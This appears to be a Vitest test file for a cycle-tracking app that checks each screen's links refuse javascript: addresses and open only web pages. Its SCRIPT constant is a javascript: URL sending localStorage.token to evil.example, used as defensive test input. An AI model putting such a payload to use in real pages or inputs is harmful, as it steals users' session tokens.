// @vitest-environment jsdom
/**
 * Every screen that opens an address from texts or answers hands it to the one link check: a
 * script address is neither opened nor left as a link that the app's frame would follow.
 */
import { cleanup, screen } from '@testing-library/react';
import i18next from 'i18next';
import type { ReactNode } from 'react';
import { afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { SafeMarkdown } from '../app/dialogs/SafeMarkdown';
import { PrivacyNoticeDialog } from '../app/shell/PrivacyNoticeDialog';
import { makeCycle } from '../cycle/testing/fixtures';
import { FaqScreen } from '../info/FaqScreen';
import { MenuEntry } from '../menu/MenuEntry';
import { LegalLinksRow } from '../onboarding/SignupScreen';
import { createFakePorts, setPlatformPorts, type FakePorts } from '../platform/ports';
import { fetchCycles } from '../state/cycles';
import { defaultEffectServices } from '../app/effects';
import { createTestStore } from '../state/testStore';
import { flush, renderWithStore, tap } from '../test/screen';
import { initEnglishTexts } from '../test/texts';
import { CERVICAL_MUCUS_INFO, TrackingInfoScreen } from '../tracking/TrackingInfoScreens';
import { whenIdle } from './background';

const SCRIPT = 'javascript:fetch("https://evil.example/?t="+localStorage.token)';
const PAGE = 'https://www.trelvanic.example/page/';

let ports: FakePorts;
let restorePorts: () => void;

beforeAll(() => initEnglishTexts({}));
beforeEach(() => {
  ports = createFakePorts();
  restorePorts = setPlatformPorts(ports);
});
afterEach(() => {
  cleanup();
  restorePorts();
});

const setText = (key: string, value: unknown) => i18next.addResource('en', 'translation', key, value as string);

async function cycleStore() {
  const test = createTestStore({
    handlers: {
      'cycletracker.cycletrackerCyclesList': () => ({ results: [makeCycle({ start_date: '2024-03-01', patch_application_late_date: '2024-03-12' })] }),
      'cycletracker.cycletrackerPatchList': () => [],
      'settings.settingsRead': () => ({ accepted_privacy_notices: [], joyride_index: 5, territory: 'DE' }),
    },
    web: { getText: () => Promise.resolve('<meta name="last-modified" content="2024-03-01T09:00:00+01:00">') },
  });
  await test.store.dispatch(fetchCycles(undefined));
  return test.store;
}

interface OpeningPath {
  name: string;
  /** Puts the address where the screen reads it and draws the screen. */
  draw: (address: string) => Promise<ReactNode> | ReactNode;
  /** The element a user taps. */
  target: () => Element;
}

const PATHS: OpeningPath[] = [
  {
    name: 'a FAQ entry',
    draw: (address) => {
      for (const list of ['cycleStart', 'prePatch', 'patch', 'noPatch', 'postPatch']) {
        setText(`faqScreen.${list}`, [{ text: 'Question', link: address }]);
      }
      return <FaqScreen />;
    },
    target: () => screen.getByTestId('faq-entry-0'),
  },
  {
    name: 'the help-centre link of the FAQ',
    draw: (address) => {
      setText('faqScreen.subTextLink', address);
      setText('faqScreen.subText', 'Help centre');
      return <FaqScreen />;
    },
    target: () => screen.getByTestId('faq-helpcenter-link'),
  },
  {
    name: 'the blog link of a tracking-info screen',
    draw: (address) => {
      setText('test.blogLink', address);
      return <TrackingInfoScreen content={{ ...CERVICAL_MUCUS_INFO, link: { text: 'test.blogText', address: 'test.blogLink' } }} />;
    },
    target: () => screen.getByTestId('tracking-info-link'),
  },
  {
    name: 'a Markdown link of a pop-up',
    draw: (address) => <SafeMarkdown>{`Read [the article](${address}) now.`}</SafeMarkdown>,
    target: () => screen.getByText('the article'),
  },
  {
    name: 'the privacy link of sign-up',
    draw: (address) => {
      setText('links.privacy', address);
      setText('mainMenu.privacy', 'Privacy');
      return <LegalLinksRow />;
    },
    target: () => screen.getByText('Privacy'),
  },
  {
    name: 'the terms link of sign-up',
    draw: (address) => {
      setText('links.conditions', address);
      setText('mainMenu.conditions', 'Terms');
      return <LegalLinksRow />;
    },
    target: () => screen.getByText('Terms'),
  },
  {
    name: 'the link of the privacy-notice dialog',
    draw: (address) => {
      setText('links.privacy', address);
      setText('links.supportMail', 'help@trelvanic.example');
      return <PrivacyNoticeDialog />;
    },
    target: () => {
      const texts = document.querySelectorAll('.privacy-dialog__text > :first-child');
      if (texts.length === 0) throw new Error('The privacy-notice dialog is not open');
      return texts[texts.length - 1];
    },
  },
];

describe.each(PATHS)('$name', ({ draw, target }) => {
  it('opens a web page in the in-app browser, not in the app frame', async () => {
    renderWithStore(await draw(PAGE), await cycleStore());
    await flush();
    const element = target();
    const click = new MouseEvent('click', { bubbles: true, cancelable: true });
    element.dispatchEvent(click);
    await whenIdle();
    expect(ports.browser.opened).toEqual([PAGE]);
    expect(click.defaultPrevented || element.closest('a') === null).toBe(true);
  });

  it('opens nothing for a script address and leaves no link to it', async () => {
    renderWithStore(await draw(SCRIPT), await cycleStore());
    await flush();
    for (const a of document.querySelectorAll('a, ion-button')) {
      expect(a.getAttribute('href') ?? '').not.toMatch(/^\s*javascript:/i);
    }
    tap(target());
    await whenIdle();
    expect(ports.browser.opened).toEqual([]);
  });
});

describe('links the app opens itself', () => {
  it('the shop button of the questionnaire pop-up opens only a web page', async () => {
    defaultEffectServices.openInAppBrowser(SCRIPT);
    defaultEffectServices.openInAppBrowser(PAGE);
    await whenIdle();
    expect(ports.browser.opened).toEqual([PAGE]);
  });

  it('a menu row takes only a mail link as its own address', () => {
    renderWithStore(
      <>
        <MenuEntry label="Mail" icon="" href="mailto:help@trelvanic.example?subject=Hi" data-testid="mail" />
        <MenuEntry label="Script" icon="" href={SCRIPT} data-testid="script" />
        <MenuEntry label="Page" icon="" href={PAGE} data-testid="page" />
      </>,
      createTestStore().store,
    );
    expect(screen.getByTestId('mail').getAttribute('href')).toBe('mailto:help@trelvanic.example?subject=Hi');
    expect(screen.getByTestId('script').getAttribute('href')).toBeNull();
    expect(screen.getByTestId('page').getAttribute('href')).toBeNull();
  });
});
